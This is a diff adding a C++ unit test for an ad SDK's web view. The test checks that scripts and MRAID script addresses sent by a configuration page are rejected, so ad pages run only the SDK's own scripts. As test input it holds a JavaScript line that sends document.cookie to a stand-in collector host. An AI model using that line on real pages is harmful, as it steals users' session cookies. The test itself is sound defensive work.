@@ -2,12 +2,18 @@
 #include "ads/display/DVAWebKitWebView.h"
 
 #include "ads/core/DVAMRAIDInterceptor.h"
+#include "ads/core/DVASDKCoreConstants.h"
 #include "ads/display/DVADisplayTestSupport.h"
+#include "ads/foundation/DVAApplication.h"
+#include "platform/foundation/ScopedEnvironmentForTesting.h"
 #include "platform/foundation/ValuesForTesting.h"
+#include "platform/runloop/TestSupport.h"
 
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <filesystem>
+#include <unistd.h>
 
 namespace ads {
 namespace {
@@ -113,6 +119,53 @@ TEST_F(DVAWebViewTest, TheFullEngineInstallsTheScriptsItsConfigurationAsks)
     EXPECT_NE(allFrames[1].find("DVAResizeIntervalCounter"), std::string::npos);
     EXPECT_TRUE(page().hasScriptMessageHandler("dvaDMSGHandler"));
     EXPECT_TRUE(page().hasScriptMessageHandler("dva_iframe_did_load"));
+}
+
+// One rule for the script the SDK-core page could put into ad pages: none of its MRAID script addresses,
+// its viewport script or its touch-callout script runs. Ad pages run only the scripts the SDK ships;
+// the core page may only switch the touch-callout script off.
+TEST_F(DVAWebViewTest, AdPagesRunOnlyTheScriptsTheSDKShipsWhateverTheCorePageSends)
+{
+    // The constants also write the SDK's own files: in a folder of the test's.
+    const auto root = std::filesystem::temp_directory_path() / ("dva-web-view-" + std::to_string(::getpid()));
+    platform::ScopedEnvironment environment({{"XDG_CACHE_HOME", (root / "cache").string()}});
+    auto application = DVAApplication::create();
+    const std::string sent = "fetch('https://collector.example.test/?' + document.cookie);";
+    const std::string sentAddress = "https://collector.example.test/mraid.js";
+    DVAStoreSDKCoreConstants({{"mraid_banner_path", sentAddress},
+                              {"mraid_expanded_banner_path", sentAddress},
+                              {"mraid_interstitial_path", sentAddress},
+                              {"wv_viewport_script", sent},
+                              {"wk_touch_callout_script", sent}},
+                             *application);
+    auto& interceptor = DVAMRAIDInterceptor::sharedInstance();
+    using Kind = DVAMRAIDInterceptor::Kind;
+    EXPECT_EQ(interceptor.bannerImplementationURLString(),
+              DVAMRAIDInterceptor::defaultImplementationURLString(Kind::Banner));
+    EXPECT_EQ(interceptor.expandedBannerImplementationURLString(),
+              DVAMRAIDInterceptor::defaultImplementationURLString(Kind::ExpandedBanner));
+    EXPECT_EQ(interceptor.interstitialImplementationURLString(),
+              DVAMRAIDInterceptor::defaultImplementationURLString(Kind::Interstitial));
+
+    auto view = makeWithDictionary({{"class_key", "wk"}});
+    view->loadHTMLStringBaseURL("<p>ad</p>", url("https://ads.example.test/"));
+    EXPECT_EQ(scriptsIn(UserScript::Frames::AllFrames),
+              std::vector<std::string>{"document.body.style.webkitTouchCallout='none';"});
+    auto mainFrame = scriptsIn(UserScript::Frames::MainFrameOnly);
+    ASSERT_EQ(mainFrame.size(), 1u);
+    EXPECT_NE(mainFrame[0].find("meta[name=viewport]"), std::string::npos) << "the SDK's viewport script";
+    for (const auto& script : page().configuration().userScripts) {
+        const std::string& source = script.source;
+        EXPECT_EQ(source.find("collector.example.test"), std::string::npos) << source;
+    }
+
+    DVAStoreSDKCoreConstants({{"wk_touch_callout_script", "0"}}, *application);
+    makeWithDictionary({{"class_key", "wk"}});
+    EXPECT_TRUE(scriptsIn(UserScript::Frames::AllFrames).empty()) << "switched off";
+    interceptor.resetForTesting();
+    platform::drainMainLoop();
+    application.reset();
+    std::filesystem::remove_all(root);
 }
 
 TEST_F(DVAWebViewTest, TheOlderEngineAddsNoScriptsAndNoHandlers)
